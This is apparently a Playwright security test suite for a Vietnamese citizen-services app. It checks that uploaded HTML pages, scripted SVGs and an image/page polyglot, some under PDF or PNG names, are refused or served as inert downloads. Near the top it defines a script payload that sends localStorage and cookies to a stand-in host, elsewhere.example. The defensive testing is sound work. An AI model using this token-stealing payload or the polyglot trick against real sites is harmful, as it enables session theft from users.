import { readFileSync } from 'node:fs';
import type { APIRequestContext, Page } from '@playwright/test';
import { DEMO, startSignedIn, toast } from './support/auth';
import { expect, test } from './support/fixtures';
import { front } from './support/front';
import { viewerShowsPicture } from './support/viewer';
import { stubUrl, webUrl } from './support/ports';
import type { StubControl } from './support/stub';
import type { TestHandle } from './support/test_handle';
import { openInitiatives } from './initiatives_support';
import { openPetitions } from './dnkn_support';
import { newComplaintLetter } from './kntc_support';
import { openSignedIn } from './reception_support';
import { HERE, newReportFromHome } from './paht_form_support';
import { openReportHome, type ReportHome } from './paht_support';

/**
 * Files a citizen might upload to attack the others: a web page and an SVG whose script sends the
 * session's token to another host, under their own names and named as what the forms take.
 */
const STEAL = `fetch('https://elsewhere.example/steal?t=' + encodeURIComponent(JSON.stringify(localStorage) + document.cookie)); window.__ran = true;`;
const PAGE = Buffer.from(`<!doctype html><html><body><script>${STEAL}</script></body></html>`);
const SVG = Buffer.from(
  `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${STEAL}</script><rect width="10" height="10"/></svg>`,
);
const HOSTILE = [
  { name: 'trang.html', mimeType: 'text/html', buffer: PAGE },
  { name: 've.svg', mimeType: 'image/svg+xml', buffer: SVG },
  { name: 'hoa_don.pdf', mimeType: 'application/pdf', buffer: PAGE },
  { name: 'anh.png', mimeType: 'image/png', buffer: SVG },
];
const HOSTILE_NAMES = HOSTILE.map((f) => f.name);

const wasteHome: ReportHome = { tile: 'lãng phí', path: /\/TTLP$/, firstTimeKey: 'first_time_ttlp' };

/**
 * Watches for what a hostile file's script would do: a request to a host that is neither the
 * app's nor a back end's, or one carrying the session's token in its address.
 */
function watchLeaks(page: Page) {
  const leaks: string[] = [];
  const ours = [new URL(webUrl).host, new URL(stubUrl).host];
  page.context().on('request', (r) => {
    const url = new URL(r.url());
    if (!['http:', 'https:'].includes(url.protocol)) return;
    if (!ours.some((h) => url.host === h) && !/^127\.0\.0\.1:|^localhost:/.test(url.host))
      leaks.push(r.url());
    else if (/steal|eyJ/.test(url.search)) leaks.push(r.url());
  });
  return leaks;
}

const scriptRan = (page: Page) =>
  page.evaluate(() => (window as { __ran?: boolean }).__ran === true).catch(() => false);

/** Picks the hostile files through the "Chọn tệp" menu of the attachment section in front. */
async function pickThroughMenu(page: Page) {
  const form = front(page);
  await form.getByRole('button', { name: 'Chọn tệp', exact: true }).first().click();
  const chooser = page.waitForEvent('filechooser');
  await form.getByRole('menuitem', { name: 'Chọn tệp' }).click();
  await (await chooser).setFiles(HOSTILE);
}

/** Picks the hostile files through the add tile of a report's photo strip. */
async function pickReportMedia(page: Page) {
  const chooser = page.waitForEvent('filechooser');
  await front(page).locator('.media-strip__add').click();
  await (await chooser).setFiles(HOSTILE);
}

interface UploadPath {
  name: string;
  open(page: Page, ctx: { request: APIRequestContext; stub: StubControl; app: TestHandle }): Promise<void>;
  pick(page: Page): Promise<void>;
  refusal: string;
}

const ATTACHMENT_REFUSAL = 'Tệp đính kèm không đúng định dạng';
const MEDIA_REFUSAL = 'Bạn chỉ có thể đăng tải ảnh (jpg, jpeg, png, webp, heic) hoặc video (mp4, mov, m4v).';

async function wasteReportForm(page: Page, app: TestHandle, home: ReportHome) {
  await openReportHome(page, home, { signedIn: true });
  await app.geolocation.setPosition(HERE);
  await app.geolocation.setPermission('granted');
  await front(page).getByRole('button', { name: 'Tạo phản ánh' }).click();
  await expect(page).toHaveURL(/\/createReport$/);
}

const PATHS: UploadPath[] = [
  {
    name: 'initiative',
    async open(page, { request, stub }) {
      await openInitiatives(page, request, stub, '/DMST', { signedIn: true });
      await front(page).getByRole('button', { name: 'Tạo sáng kiến' }).click();
      await expect(page).toHaveURL(/\/CREATE_DMST$/);
    },
    pick: pickThroughMenu,
    refusal: ATTACHMENT_REFUSAL,
  },
  {
    name: 'idea',
    async open(page, { request, stub }) {
      await openInitiatives(page, request, stub, '/SKXDTD', { signedIn: true });
      await front(page).getByRole('button', { name: 'Tạo sáng kiến' }).click();
      await expect(front(page).getByRole('button', { name: 'Chọn tệp', exact: true })).toBeVisible();
    },
    pick: pickThroughMenu,
    refusal: ATTACHMENT_REFUSAL,
  },
  {
    name: 'petition',
    async open(page) {
      await openPetitions(page);
      await front(page).getByRole('button', { name: 'Tạo kiến nghị' }).click();
      await expect(front(page).getByRole('heading', { name: 'Thông tin doanh nghiệp' })).toBeVisible();
    },
    pick: pickThroughMenu,
    refusal: ATTACHMENT_REFUSAL,
  },
  {
    name: 'letter',
    async open(page, { app }) {
      await newComplaintLetter(page, app);
      await expect(front(page).getByText('Tạo đơn khiếu nại')).toBeVisible();
    },
    pick: pickThroughMenu,
    refusal: ATTACHMENT_REFUSAL,
  },
  {
    name: 'reception ticket',
    async open(page) {
      await openSignedIn(page);
      await front(page).getByRole('button', { name: 'Tạo phiếu đăng ký' }).click();
      await expect(front(page).locator('.kit-appbar__text')).toHaveText('Tạo phiếu đăng ký');
    },
    pick: pickThroughMenu,
    refusal: ATTACHMENT_REFUSAL,
  },
  {
    name: 'street report',
    open: (page, { app, stub }) => newReportFromHome(page, app, stub.tenant),
    pick: pickReportMedia,
    refusal: MEDIA_REFUSAL,
  },
  {
    name: 'waste report',
    open: (page, { app }) => wasteReportForm(page, app, wasteHome),
    pick: pickReportMedia,
    refusal: MEDIA_REFUSAL,
  },
];

for (const path of PATHS) {
  test(`${path.name}: a web page and a scripted SVG are refused when picked, under any name`, async ({
    page,
    request,
    stub,
    app,
  }) => {
    const leaks = watchLeaks(page);
    await path.open(page, { request, stub, app });
    await stub.clearRequests();
    await path.pick(page);
    await expect(toast(page, path.refusal)).toBeVisible();
    for (const name of HOSTILE_NAMES)
      await expect(front(page).getByText(name, { exact: true })).toHaveCount(0);
    await expect(front(page).locator('.media-strip__image')).toHaveCount(0);
    // nothing of them went anywhere, and nothing of them ran
    const sent = await stub.requests({ method: 'POST' });
    expect(sent.filter((r) => /upload|attachments|files/i.test(r.path))).toEqual([]);
    expect(await scriptRan(page)).toBe(false);
    expect(leaks).toEqual([]);
  });
}

/** The demo citizen's bearer at the stand-in. */
async function bearer(request: APIRequestContext, stub: StubControl) {
  const res = await request.post(`${stubUrl}/ctz-api/ioc-uaa/v2/login`, {
    headers: { 'x-stub-tenant': stub.tenant },
    data: { username: DEMO.phone, password: DEMO.password },
  });
  const { data } = (await res.json()) as { data: { accessToken: string } };
  return { 'x-stub-tenant': stub.tenant, Authorization: `Bearer ${data.accessToken}` };
}

/**
 * A page and an SVG that reached a back end anyway (another client, an older app) as files of the
 * demo citizen's reception ticket 301.
 */
async function hostileTicketFiles(request: APIRequestContext, stub: StubControl) {
  const headers = await bearer(request, stub);
  const ids: number[] = [];
  for (const [name, mimeType, buffer] of [
    ['trang.html', 'text/html', PAGE],
    ['ve.svg', 'image/svg+xml', SVG],
  ] as const) {
    const r = await request.post(
      `${stubUrl}/ctz-api/integration/tdtt/phieuDangKyFiles/uploadLargeFile?id=301&fileNumber=${ids.length + 3}`,
      { headers, multipart: { file: { name, mimeType, buffer } } },
    );
    expect(r.ok()).toBe(true);
    ids.push(((await r.json()) as { data: { id: number } }).data.id);
  }
  return ids;
}

test('a page and a scripted SVG held by a back end open from the ticket as saved files, never as pages; a reload runs nothing', async ({
  page,
  request,
  stub,
  app,
}) => {
  const leaks = watchLeaks(page);
  const ids = await hostileTicketFiles(request, stub);
  await openSignedIn(page);
  await front(page).locator('.tdtt-row', { hasText: 'TD-2026-0301' }).click();
  const detail = front(page);
  await expect(detail.locator('.tdtt-file__name')).toHaveText([
    'don_trinh_bay_301.pdf',
    'anh_hien_truong_301.png',
    'trang.html',
    've.svg',
  ]);
  const at = page.url();

  // a double tap opens the file once; it is handed over as plain bytes, to be saved
  await detail.getByRole('button', { name: 'trang.html' }).dblclick();
  await expect
    .poll(() => app.get<{ uri: string; mimeType: string }[]>('fileOpener.opened'))
    .toEqual([{ uri: expect.stringContaining('trang.html'), mimeType: 'application/octet-stream' }]);
  await detail.getByRole('button', { name: 've.svg' }).click();
  await expect
    .poll(() => app.get<{ uri: string; mimeType: string }[]>('fileOpener.opened'))
    .toEqual([
      expect.objectContaining({ mimeType: 'application/octet-stream' }),
      { uri: expect.stringContaining('ve.svg'), mimeType: 'application/octet-stream' },
    ]);
  // no route was pushed for a file: the detail is still where it was, and a reload loads the
  // detail's page again, not a file
  expect(page.url()).toBe(at);
  await page.reload();
  await expect(page).toHaveURL(at);
  await expect(front(page).getByRole('heading', { name: 'Chi tiết phiếu đăng ký' })).toBeVisible();
  expect(await scriptRan(page)).toBe(false);

  // the files' own addresses at the app's origin come as downloads, sandboxed and unsniffed
  for (const id of ids) {
    const answer = await page.request.get(`/portal-api/tdtt/phieuDangKyFiles/DownloadFile?id=${id}`);
    expect(answer.headers()).toMatchObject({
      'x-content-type-options': 'nosniff',
      'content-security-policy': "sandbox; frame-ancestors 'none'",
      'content-disposition': 'attachment',
    });
  }
  expect(leaks).toEqual([]);
});

test('an attachment of the citizen API opened at the app’s origin, as a pushed route would reload it, is a download that runs nothing', async ({
  page,
  request,
  stub,
}) => {
  const leaks = watchLeaks(page);
  const headers = await bearer(request, stub);
  const up = await request.post(`${stubUrl}/ctz-api/media/v1/upload-files`, {
    headers,
    multipart: { files: { name: 'trang.html', mimeType: 'text/html', buffer: PAGE } },
  });
  const { files } = ((await up.json()) as { data: { files: { relLocation: string }[] } }).data;
  const svgUp = await request.post(`${stubUrl}/ctz-api/media/v1/upload-files`, {
    headers,
    multipart: { files: { name: 've.svg', mimeType: 'image/svg+xml', buffer: SVG } },
  });
  const svg = ((await svgUp.json()) as { data: { files: { relLocation: string }[] } }).data.files;

  await openInitiatives(page, request, stub, '/DMST', { signedIn: true });
  await expect(front(page).locator('.initiative-card').first()).toBeVisible();
  for (const rel of [files[0]!.relLocation, svg[0]!.relLocation]) {
    const address = `/ctz-api${rel}`;
    // typed or reloaded, the address does not become a page of the app: the browser saves it
    const download = page.waitForEvent('download');
    await page.goto(address).catch(() => null);
    await (await download).cancel();
    expect(page.url()).not.toContain(rel);
  }
  expect(await scriptRan(page)).toBe(false);
  expect(leaks).toEqual([]);
});

test('wallet: a web page named as a PDF and a scripted SVG named as a picture are not sent', async ({
  page,
  request,
  stub,
  app,
}) => {
  const leaks = watchLeaks(page);
  await startSignedIn(page, request, stub);
  await expect(front(page).getByRole('heading', { name: 'Tương tác chính quyền' })).toBeVisible();
  await app.push.emitOpened({ data: { type: 'dossafyhome' } });
  await front(page).getByRole('button', { name: 'Ví giấy tờ' }).click();
  await expect(front(page).getByRole('heading', { name: 'Giấy tờ của tôi' })).toBeVisible();
  await stub.clearRequests();

  for (const [source, file] of [
    ['Tải lên PDF', HOSTILE[2]!],
    ['Tải lên ảnh', HOSTILE[3]!],
  ] as const) {
    await front(page).getByRole('button', { name: 'Thêm giấy tờ' }).click();
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('dialog', { name: 'Tải lên giấy tờ' }).getByRole('button', { name: source }).click();
    await (await chooser).setFiles([file]);
    await expect(front(page).getByRole('heading', { name: 'Tải lên giấy tờ' })).toBeVisible();
    await front(page).getByPlaceholder('Nhập tên giấy tờ').fill('Giấy tờ lạ');
    await front(page).getByRole('button', { name: 'Tải lên', exact: true }).click();
    await expect(page.locator('.ps-snackbar').last()).toContainText(
      'Không đọc được tệp đã chọn. Vui lòng chọn tệp khác.',
    );
    await front(page).getByRole('button', { name: 'Quay lại' }).click();
    await expect(front(page).getByRole('heading', { name: 'Giấy tờ của tôi' })).toBeVisible();
  }
  expect(await stub.requests({ path: '/doc-api/requester-biz/api/v1/documents', method: 'POST' })).toEqual(
    [],
  );
  expect(await scriptRan(page)).toBe(false);
  expect(leaks).toEqual([]);
});

test('initiative: a picture that is also a page goes up drawn anew, opens from the detail as a picture, and a reload runs nothing', async ({
  page,
  request,
  stub,
}) => {
  const leaks = watchLeaks(page);
  const polyglot = Buffer.concat([
    readFileSync(new URL('../src/features/common/image/test_fixtures/blue.png', import.meta.url)),
    PAGE,
  ]);
  await openInitiatives(page, request, stub, '/DMST', { signedIn: true });
  await front(page).getByRole('button', { name: 'Tạo sáng kiến' }).click();
  await expect(page).toHaveURL(/\/CREATE_DMST$/);
  const form = front(page);
  await form.getByRole('textbox', { name: 'tiêu đề' }).fill('Bảng tin phường');
  await form.getByRole('textbox', { name: 'nội dung' }).fill('Bảng tin điện tử ở mỗi phường.');
  await form.getByRole('button', { name: 'Chọn tệp', exact: true }).click();
  const chooser = page.waitForEvent('filechooser');
  await form.getByRole('menuitem', { name: 'Chọn tệp' }).click();
  await (await chooser).setFiles([{ name: 'ban_tin.png', mimeType: 'image/png', buffer: polyglot }]);
  await expect(form.locator('.initiative-attachments__row')).toHaveText(['ban_tin.png']);
  await stub.clearRequests();
  await form.getByRole('button', { name: 'Gửi' }).click();
  await expect(toast(page, 'Cảm ơn bạn đã gửi sáng kiến')).toBeVisible();

  // what the back end keeps is a picture and nothing else
  const [created] = await stub.requests({ path: '/ctz-api/integration/innovation/create' });
  const [file] = (created!.body as { mediaFiles: { host: string; relLocation: string }[] }).mediaFiles;
  const kept = await request.get(`${stubUrl}${file!.host}${file!.relLocation}`, {
    headers: { 'x-stub-tenant': stub.tenant },
  });
  const bytes = await kept.body();
  expect(bytes.subarray(0, 8).toString('hex')).toBe('89504e470d0a1a0a');
  expect(bytes.includes('<script')).toBe(false);

  // opened from its detail, it is a picture in the viewer; reloaded, nothing of the page runs
  await expect(page).toHaveURL(/\/DMST$/);
  await front(page).locator('.initiative-card').filter({ hasText: 'Bảng tin phường' }).click();
  await front(page).getByRole('button', { name: 'ban_tin.png' }).click();
  await viewerShowsPicture(page);
  await page.reload();
  await expect(front(page).locator('[data-testid=image-viewer], .initiative-files').first()).toBeVisible();
  expect(await scriptRan(page)).toBe(false);
  expect(leaks).toEqual([]);
});
